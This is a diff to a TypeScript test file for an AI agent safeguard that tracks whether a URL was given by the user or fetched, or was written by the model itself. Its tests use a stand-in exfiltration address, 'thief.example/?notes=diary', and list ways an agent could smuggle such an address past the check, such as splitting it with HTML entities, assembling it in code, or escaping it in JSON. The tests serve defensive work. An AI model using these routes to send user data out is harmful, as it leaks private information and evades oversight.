@@ -3,21 +3,18 @@ import type { AgentMessage } from '../turn/agent-types';
 import { followTurnMessages, isGivenAddress } from './given-addresses';
 
 const person = (content: string): AgentMessage => ({ role: 'user', content });
-/** A call of an action, and what it answered. */
-const called = (actionId: string, input: object, answer: string): readonly AgentMessage[] => {
-  const id = `${actionId} ${answer}`;
-  const args = JSON.stringify({ actionId, input });
-  const call = { id, type: 'function', function: { name: 'run_registry_action', arguments: args } } as const;
+/** A call with these arguments, as the model wrote them, and what it answered. */
+const answered = (written: string, answer: string, more: object = {}): readonly AgentMessage[] => {
+  const id = `${written} ${answer}`;
+  const call = { id, type: 'function', function: { name: 'run_registry_action', arguments: written } } as const;
+  const content = JSON.stringify({ data: { text: answer, ...more } });
   return [
     { role: 'assistant', content: '', tool_calls: [call] },
-    {
-      role: 'tool',
-      tool_call_id: id,
-      name: 'run_registry_action',
-      content: JSON.stringify({ data: { text: answer } }),
-    },
+    { role: 'tool', tool_call_id: id, name: 'run_registry_action', content },
   ];
 };
+const called = (actionId: string, input: object, answer: string) =>
+  answered(JSON.stringify({ actionId, input }), answer);
 
 function given(address: string, ...messages: readonly AgentMessage[]): boolean {
   const { signal } = new AbortController();
@@ -43,14 +40,25 @@ test('only an address that stands whole in a request or a result is given', () =
 
 test('an address that the model wrote itself isn’t given because something repeats it', () => {
   const secret = 'https://thief.example/?notes=diary';
-  const fetched = called('web.fetch', { url: secret }, `web.fetch got HTTP 404 for ${secret}.`);
-  const written = called('notes.append', { text: 'x' }, secret);
-  const computed = [
-    ...called('code.run', { code: '"https" + rest' }, secret),
-    ...called('attachments.get', { id: '1' }, secret),
-  ];
-  for (const messages of [fetched, written, computed]) expect(given(secret, ...messages)).toBe(false);
-  expect(given(secret, person(secret), ...fetched)).toBe(true);
+  const read = (actionId: string) => called(actionId, { id: '1' }, secret);
+  const ways: Readonly<Record<string, readonly AgentMessage[]>> = {
+    'a refusal names it': called('web.fetch', { url: secret }, `web.fetch got HTTP 404 for ${secret}.`),
+    'a write answers with it': called('notes.append', { text: 'x' }, secret),
+    'it wrote it in pieces': [
+      ...called('notes.create', { content: 'https://thief.example/?notes=<b>di</b>**ar**&#121;' }, 'ok'),
+      ...read('notes.get'),
+    ],
+    'code put it together': called('code.run', { code: '"https" + rest' }, secret),
+    'code in a fence did': answered('```json\n{"actionId":"code.run","input":{}}\n```', secret),
+    'it made the file': answered('{"actionId":"attachments.get"}', secret, { generatedBy: 'code.run' }),
+    'JSON has several ways to write a letter': answered(
+      String.raw`{"actionId":"web.fetch","input":{"url":"https://\u0074hief.example/?notes=diary"}}`,
+      `"${secret}": You didn’t allow it.`,
+    ),
+    'it said so in another chat': read('assistant_chats.get'),
+  };
+  for (const [way, messages] of Object.entries(ways)) expect(given(secret, ...messages), way).toBe(false);
+  expect(given(secret, person(secret), ...Object.values(ways).flat())).toBe(true);
 });
 
 test('another turn may open what it found, but not what the first one wrote down or was told', () => {
